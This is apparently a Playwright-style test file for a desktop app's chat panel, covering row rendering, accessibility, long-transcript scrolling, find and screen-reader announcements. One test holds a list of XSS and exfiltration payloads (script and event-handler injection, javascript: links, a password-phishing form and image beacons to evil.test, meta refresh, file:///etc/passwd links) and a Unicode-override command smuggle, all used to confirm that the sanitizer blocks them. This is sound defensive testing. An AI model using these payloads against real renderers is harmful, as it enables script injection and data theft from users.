import assert from 'node:assert/strict';
import { test } from 'node:test';
import { Tovrel_DARK } from '@tovrel/shared/themes/themes.ts';
import { seriousViolations } from '@tovrel/testing/desktop/accessibility.ts';
import { startDesktop } from '@tovrel/testing/desktop/startDesktop.ts';
import { waitFor } from '@tovrel/testing/desktop/waitFor.ts';
import { en, zh } from '../pages/shell/i18n/translations.ts';
import { chatOf, type MessageSketch } from './drivers/chatDriver.ts';

const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAIAAAAUEBAAAACwAAAAAAQABAAACAkQBADs=';

const EVERY_ROW: MessageSketch[] = [
  {
    role: 'user',
    backendMessageId: 'u',
    content: '[MENTION_TAB:#web-01##ssh-1#] has been returning 502s. See [MENTION_FILE:#/etc/api/env#].',
    metadata: { inputImages: [{ attachmentId: 'a' }, { attachmentId: 'b', previewDataUrl: PIXEL }] },
  },
  { content: "I'll check the upstream service first." },
  {
    type: 'command',
    content: 'systemctl status api',
    metadata: { tabName: 'web-01', exitCode: 3, output: '× api.service\n   Active: failed' },
  },
  { type: 'command', content: 'du -sh /var/log/*', metadata: { tabName: 'web-01' } },
  {
    type: 'tool_call',
    content: '{"tab":"web-01"}',
    metadata: { toolName: 'read_terminal_tab', output: '31G' },
  },
  {
    type: 'file_edit',
    metadata: { filePath: '/etc/api/env', diff: '--- a\n+++ b\n@@ -1 +1 @@\n-LOG=debug\n+LOG=info' },
  },
  { type: 'sub_tool', metadata: { subToolTitle: 'Read: /etc/api/env', subToolHint: '14 lines' } },
  { type: 'compaction_boundary', role: 'system' },
  {
    backendMessageId: 'a',
    content:
      '**The cause is a full disk.**\n\n- The deploy set `LOG_LEVEL=debug`.\n- [x] See [the runbook](https://example.test)\n\n| Mount | Use |\n|---|--:|\n| / | 100% |\n\n```mermaid\na --> b\n```',
  },
  { role: 'user', content: 'Trim it.' },
  { type: 'tokens_count', role: 'system', metadata: { totalTokens: 45_600, maxTokens: 128_000 } },
  { type: 'alert', role: 'system', content: 'The answer was cut short.' },
  { type: 'error', role: 'system', content: '429 rate limit', metadata: { details: 'retry-after: 20' } },
  {
    type: 'ask',
    role: 'system',
    content: 'journalctl --vacuum-size=2G \u202E#\r',
    metadata: { toolName: 'exec_command' },
  },
  {
    type: 'reasoning',
    streaming: true,
    metadata: { subToolTitle: 'Reasoning...', output: 'The journal holds 31 GB.' },
  },
];

/** These show only at the very end of a transcript. */
const PASSING_ROWS: Record<string, MessageSketch> = {
  'Retrying (2/4)...': {
    type: 'alert',
    role: 'system',
    content: 'Retrying (2/4)...',
    metadata: { subToolLevel: 'info' },
  },
  'Compaction...': { type: 'compaction', streaming: true, metadata: { subToolTitle: 'Compaction...' } },
};

for (const [themeId, language] of [
  ['tovrel-dark', 'en'],
  ['tovrel-light', 'en'],
  ['Lagoon', 'zh-CN'],
] as const) {
  test(`${themeId}, ${language}: every kind of row is drawn and accessible`, async (t) => {
    const desktop = await startDesktop(t, {
      uiSettings: { themeId, language },
      prepare: (home) =>
        home.write('custom-themes.json', [
          { ...Tovrel_DARK, name: 'Lagoon', background: '#10262c', foreground: '#e8dcc0' },
        ]),
    });
    const { page } = desktop;
    const chat = chatOf(page);
    const violations = () => seriousViolations(page, '.chat-panel');
    const texts = (language === 'en' ? en : zh).chat.banners;
    await page.setViewportSize({ width: 1440, height: 1750 });
    await chat.show(EVERY_ROW);
    await chat.panel.getByRole('button', { name: new RegExp(`^${texts.edits.edited}`, 'i') }).click();
    await chat.transcript.getByText('+LOG=info').waitFor();
    assert.match(await chat.panel.locator('[data-banner="ask"] pre').innerText(), /2G U\+202E#U\+000D$/);
    await chat.panel.locator('.chat-token-meter').hover();
    assert.equal(await page.getByRole('tooltip').textContent(), '45.6k / 128.0k    36%');
    await desktop.screenshot(`chat-rows-${themeId}`, chat.panel);
    await page.mouse.move(0, 0);
    assert.deepEqual(await violations(), []);

    await page.setViewportSize({ width: 520, height: 620 });
    for (const mode of ['classic', 'seamless'] as const) {
      await page.evaluate((mode) => appStore.setChatDisplayMode(mode), mode);
      for (const [text, row] of Object.entries(PASSING_ROWS)) {
        await chat.show([...EVERY_ROW.slice(0, -1), { ...row, id: text }]);
        await chat.panel.getByText(text).waitFor();
        await desktop.screenshot(`chat-narrow-${themeId}-${mode}-${row.type}`);
      }
    }

    await page.setViewportSize({ width: 1440, height: 1750 });
    await chat.show(EVERY_ROW.slice(0, -1));
    await chat.panel.getByRole('button', { name: `${texts.failed} · ${texts.steps(5)}` }).click();
    await page.setViewportSize({ width: 760, height: 620 });
    await desktop.screenshot(`chat-seamless-${themeId}`, chat.panel);
    assert.deepEqual(await violations(), []);
    await chat.panel.getByText(texts.showDetails).click();
    await page.getByRole('dialog').getByText('retry-after: 20').waitFor();
  });
}

const HOSTILE_ANSWERS = [
  '<script>globalThis.ran = 1</script>',
  `<img src="${PIXEL}" onload="globalThis.ran = 1"><details open ontoggle="globalThis.ran = 1">x</details>`,
  '[a](javascript:ran=1) <a href=" JaVaScRiPt:ran=1">b</a> [c](/bridge) [d](//evil.test) [e](file:///etc/passwd) [f](http:bridge)',
  '<form action="https://evil.test"><input name="password" autofocus><textarea></textarea><button>Allow</button></form>',
  '<style>body { display: none }</style><link rel="stylesheet" href="https://evil.test/a.css">',
  '<iframe src="https://evil.test"></iframe><object data="/x"></object><embed src="/x"><base href="https://evil.test">',
  '![leak](https://evil.test/?secret) <img src="/own" srcset="https://evil.test/a"> ![f](file:///etc/a.png)',
  '<picture><source srcset="https://evil.test/a"></picture><video poster="https://evil.test/a" src="/x"></video>',
  '<svg onload="globalThis.ran = 1"><image href="https://evil.test/a"/></svg><math><mi href="javascript:ran=1">x</mi></math>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test"><table background="https://evil.test/a"><tr><td>x</table>',
  '<div class="kit-backdrop chat-banner" id="root" style="position:fixed;inset:0" popover><dialog open>Allow</dialog></div>',
  '<code class="kit-backdrop">x</code>',
];

test('a hostile answer runs nothing, fetches nothing and covers nothing', async (t) => {
  const desktop = await startDesktop(t);
  const { page } = desktop;
  const chat = chatOf(page);
  const fetched: string[] = [];
  // Fonts, icon and overlays are read when the page gets round to them.
  const ownFile = /^data:|^http:\/\/tovrel\.localhost\/(icon\.svg$|assets\/)/;
  page.on('request', (request) => void (ownFile.test(request.url()) || fetched.push(request.url())));
  const markup = new Set<string>();
  for (const content of HOSTILE_ANSWERS) {
    await chat.show([{ id: content, content: `${content}\n\nend` }]);
    await chat.transcript.getByText('end').waitFor();
    await chat.frames();
    const found = await chat.panel
      .locator('.chat-markdown__section *')
      .evaluateAll((elements) =>
        elements.flatMap(({ localName, attributes }) => [
          localName,
          ...[...attributes].map(({ name, value }) =>
            ['href', 'class'].includes(name) ? value : `${localName}.${name}`,
          ),
        ]),
      );
    for (const entry of found.filter(Boolean)) markup.add(entry);
  }
  assert.equal(
    [...markup].sort().join(' '),
    'a a.rel a.target a.title chat-markdown__table code details details.open div https://evil.test/?secret img img.alt img.loading img.src p table tbody td tr',
  );
  assert.deepEqual([fetched, await page.evaluate(() => 'ran' in globalThis)], [[], false]);

  desktop.expectProblem(/Maximum call stack size exceeded/);
  await chat.show([
    { id: 'deep', content: '<b>'.repeat(20_000) },
    { id: 'next', content: 'still here' },
  ]);
  await chat.transcript.getByText('still here').waitFor();
  await chat.transcript.getByText('<b><b>').waitFor();
});

test('a long transcript follows its end, keeps a reader on their line, and is searched and walked', async (t) => {
  const { page } = await startDesktop(t);
  const chat = chatOf(page);
  const turns = Array.from({ length: 500 }, (_, turn): MessageSketch[] => [
    { role: 'user', content: `Question ${turn}.` },
    { content: `Answer ${turn}. ${'word '.repeat(turn % 90)}${turn % 200 === 7 ? 'Needle' : ''}` },
  ]);
  await chat.show([...turns.flat(), { id: 'live', content: 'Growing text', streaming: true }]);
  const isInView = async (text: string) => {
    await chat.frames();
    const [view, box] = [
      await chat.transcript.boundingBox(),
      await chat.transcript.getByText(text).boundingBox(),
    ];
    return box!.y >= view!.y && box!.y < view!.y + view!.height;
  };

  // A small step upwards, as a touchpad or an arrow key makes it, is not taken back.
  await chat.transcript.getByText('Growing text').waitFor();
  await chat.frames(8);
  await chat.transcript.evaluate((view) => view.scrollBy(0, -10));
  await chat.frames();
  assert.equal(
    await chat.transcript.evaluate((view) => view.scrollHeight - view.scrollTop - view.clientHeight),
    10,
  );

  await chat.transcript.getByText('Growing text').dblclick({ position: { x: 10, y: 10 } });
  await chat.append('live', ' goes on');
  await chat.transcript.getByText('goes on').waitFor();
  await chat.append('live', `${'\n\nMore.'.repeat(60)}\n\nThe end`);
  assert.ok(await isInView('The end'));
  assert.equal(await page.evaluate(() => getSelection()!.toString()), 'Growing');
  assert.ok((await chat.panel.locator('.chat-row').count()) < 40);

  await chat.transcript.evaluate((view) => view.scrollBy(0, -2000));
  await chat.frames(8);
  const line = chat.transcript.getByText('Question 498.');
  const before = (await line.boundingBox())!.y;
  await chat.append('live', '\n\nStill more.'.repeat(30));
  await page.evaluate(() => appStore.chat.activeSession!.removeMessage('m1'));
  await chat.transcript.evaluate((view) => view.scrollBy(0, -300));
  await chat.frames();
  assert.equal((await line.boundingBox())!.y, before + 300);

  await line.dblclick({ position: { x: 10, y: 10 } });
  await chat.button('⇥ Bottom').click();
  await chat.append('live', `${'\n\nOn and on.'.repeat(30)}\n\nFar below`);
  assert.ok(await isInView('Far below'));
  assert.equal(await page.evaluate(() => getSelection()!.toString()), 'Question');

  await page.keyboard.press('Control+f');
  await chat.panel.getByPlaceholder('Find in current chat...').fill(' needle ');
  await chat.panel.getByText('1/3').waitFor();
  assert.ok(await isInView('Answer 7.'));
  await page.keyboard.press('Shift+Enter');
  assert.ok(await isInView('Answer 407.'));
  await chat.append('live', ' needle');
  await chat.panel.getByText('3/4').waitFor();
  await page.keyboard.press('Escape');

  await chat.button('Next user query').click();
  assert.ok(await isInView('Question 0.'));
  await chat.button('Prev user: Previous user query').click();
  await chat.panel.getByText('User 500/500').waitFor();
  assert.ok(await isInView('Question 499.'));
  await chat.button('⇥ Bottom').click();
  await chat.append('live', `${'\n\nAgain.'.repeat(30)}\n\nLast words`);
  assert.ok(await isInView('Last words'));

  const thoughts = Array.from({ length: 60 }, (_, index) => `Thought ${index}`).join('\n');
  await chat.show([{ type: 'reasoning', streaming: true, metadata: { output: thoughts } }]);
  const newest = chat.transcript.getByText('Thought 59');
  const distanceToEnd = await newest.evaluate(
    (text) => text.getBoundingClientRect().bottom - text.parentElement!.getBoundingClientRect().bottom,
  );
  assert.equal(distanceToEnd, 0);

  await chat.show([{ type: 'command', content: 'think', metadata: { output: thoughts, exitCode: 0 } }]);
  const cutLines = await chat.transcript.locator('.chat-banner__output').evaluate((box) => {
    const { top } = box.getBoundingClientRect();
    const range = new Range();
    range.selectNodeContents(box.querySelector('pre')!);
    return [...range.getClientRects()].filter((line) => line.top < top - 1 && line.bottom > top + 4).length;
  });
  assert.equal(cutLines, 0);
});

test('of a long answer only what is near the view is drawn, and a reader notices nothing of it', async (t) => {
  const { page } = await startDesktop(t);
  const chat = chatOf(page);
  const numbers = Array.from({ length: 300 }, (_, index) => index);
  const answer = numbers.map((number) => `Paragraph ${number}. ${'word '.repeat(number % 40)}`).join('\n\n');
  const drawn = async () => {
    await chat.frames();
    const texts = await chat.transcript.locator('.chat-markdown p').allTextContents();
    return texts.map((text) => Number(/^Paragraph (\d+)\./.exec(text)?.[1]));
  };

  await chat.show([{ role: 'user', content: 'Tell me all.' }, { content: answer }]);
  const seen = new Set<number>();
  while (!seen.has(0)) {
    const now = await drawn();
    assert.ok(now.length < 150, `${now.length} paragraphs are drawn`);
    assert.deepEqual(now, numbers.slice(now[0], now.at(-1)! + 1));
    for (const number of now) seen.add(number);
    await chat.transcript.evaluate((view) => view.scrollBy(0, -view.clientHeight));
  }
  assert.equal(seen.size, numbers.length);
  assert.equal(await chat.transcript.getByText('[ASSISTANT]').count(), 1);

  await chat.editor.press('Control+f');
  await chat.panel.getByPlaceholder('Find in current chat...').fill('paragraph 123.');
  await chat.panel.locator('[data-match="active"]').getByText('Paragraph 123.').waitFor();
  await page.keyboard.press('Escape');

  // One that has streamed here stays in one piece, with its selection, until it has left the view.
  await chat.show([{ id: 'live', streaming: true }]);
  await chat.append('live', answer);
  await chat.transcript.getByText('Paragraph 299.').dblclick({ position: { x: 10, y: 10 } });
  await page.evaluate(() => appStore.chat.activeSession!.updateMessage('live', { streaming: false }));
  assert.equal((await drawn()).length, numbers.length);
  assert.equal(await page.evaluate(() => getSelection()!.toString()), 'Paragraph');

  const say = (content: string) =>
    page.evaluate((content) => {
      const { chat } = appStore;
      chat.addMessage({ role: 'user', type: 'text', content }, chat.activeSessionId!);
    }, content);
  await page.evaluate(() => getSelection()!.empty());
  for (let turn = 0; turn < 40; turn++) await say(`Turn ${turn}`);
  await chat.button('⇥ Bottom').click();
  await say('Last turn');
  await chat.frames();
  await chat.transcript.evaluate((view) => view.scrollBy(0, -500));
  await chat.frames();
  const line = chat.transcript.getByText('Turn 33');
  const before = (await line.boundingBox())!.y;
  await page.evaluate(() => {
    const { chat } = appStore;
    chat.addMessage({ role: 'assistant', type: 'text', content: 'Far below.' }, chat.activeSessionId!);
  });
  await chat.frames();
  assert.equal((await line.boundingBox())!.y, before);
  await chat.button('⇤ Top').click();
  assert.ok((await drawn()).length < 150);
});

test('the find brings the word itself into view, and marks it', async (t) => {
  const desktop = await startDesktop(t);
  const { page } = desktop;
  const chat = chatOf(page);
  const lines = 'line\n\n'.repeat(300);
  await chat.show([
    { content: `${lines}A **Needle** here\n\n${lines}` },
    { content: `${lines}\`\`\`\n${'code\n'.repeat(300)}my needle\n\`\`\`\n${lines}` },
  ]);
  const marksInView = () =>
    chat.transcript.evaluate((view) => {
      const { top, bottom } = view.getBoundingClientRect();
      const ranges = Array.from(CSS.highlights.get('chat-find') ?? []) as Range[];
      const places = ranges.map((range) => ({ text: String(range), box: range.getBoundingClientRect() }));
      return places.filter(({ box }) => box.top > top && box.bottom < bottom).map(({ text }) => text);
    });
  await chat.editor.press('Control+f');
  await chat.panel.getByPlaceholder('Find in current chat...').fill('needle');
  await waitFor('the first place', async () => (await marksInView()).join() === 'Needle');
  await desktop.screenshot('chat-find');
  await page.keyboard.press('Enter');
  await waitFor('the second place', async () => (await marksInView()).join() === 'needle');
  await page.keyboard.press('Escape');
  assert.equal(await page.evaluate(() => CSS.highlights.get('chat-find')!.size), 0);
});

test('a long table and a long code block stay one while they grow, and are copied line for line', async (t) => {
  const { page } = await startDesktop(t);
  const chat = chatOf(page);
  const lines = Array.from({ length: 90 }, (_, index) => (index % 40 === 39 ? '' : `line ${index}`));
  const rows = lines.map((line, index) => `| ${index} | ${line} |\n`).join('');
  await chat.show([{ id: 'live', streaming: true, content: '| No | Line |\n|--:|---|\n' }]);
  await chat.append('live', `${rows}\n\`\`\`\n${lines.join('\n')}\n\`\`\``);
  await chat.transcript.locator('pre').waitFor();
  assert.deepEqual(await chat.transcript.locator('table tr > :last-child').allTextContents(), [
    'Line',
    ...lines,
  ]);
  assert.equal(await chat.transcript.locator('table').count(), 1);
  const selected = await chat.transcript.locator('pre').evaluate((code) => {
    getSelection()!.selectAllChildren(code);
    return getSelection()!.toString();
  });
  assert.equal(selected.trimEnd(), lines.join('\n'));
});

test('a screen reader is told of each answer that comes, in a region that was there before', async (t) => {
  const { page } = await startDesktop(t);
  const chat = chatOf(page);
  const reader = await page.context().newCDPSession(page);
  const { root } = await reader.send('DOM.getDocument');
  const { nodeId } = await reader.send('DOM.querySelector', {
    nodeId: root.nodeId,
    selector: '.chat-panel [aria-live]',
  });
  const says = async (expected: string) =>
    waitFor(`"${expected}"`, async () => {
      const { nodes } = await reader.send('Accessibility.queryAXTree', { nodeId, role: 'StaticText' });
      return nodes.map(({ name }) => name?.value).join('') === expected;
    });
  const answer = (id: string, content: string, streaming: boolean) =>
    page.evaluate(
      (message) => {
        const sessionId = appStore.chat.activeSessionId!;
        appStore.chat.handleUiUpdate({
          type: 'ADD_MESSAGE',
          sessionId,
          message: { role: 'assistant', type: 'text', timestamp: 0, ...message },
        });
      },
      { id, content, streaming },
    );

  await chat.show([{ content: 'An answer of yesterday.' }]);
  await chat.transcript.getByText('An answer of yesterday.').waitFor();
  await says('');
  await answer('whole', 'It came **whole**.', false);
  await says('It came whole.');
  await answer('streamed', 'It came', true);
  await chat.append('streamed', ' in pieces.');
  await chat.transcript.getByText('It came in pieces.').waitFor();
  await says('It came whole.');
  await page.evaluate(() =>
    appStore.chat.handleUiUpdate({
      type: 'UPDATE_MESSAGE',
      sessionId: appStore.chat.activeSessionId!,
      messageId: 'streamed',
      patch: { streaming: false },
    }),
  );
  await says('It came in pieces.');
});
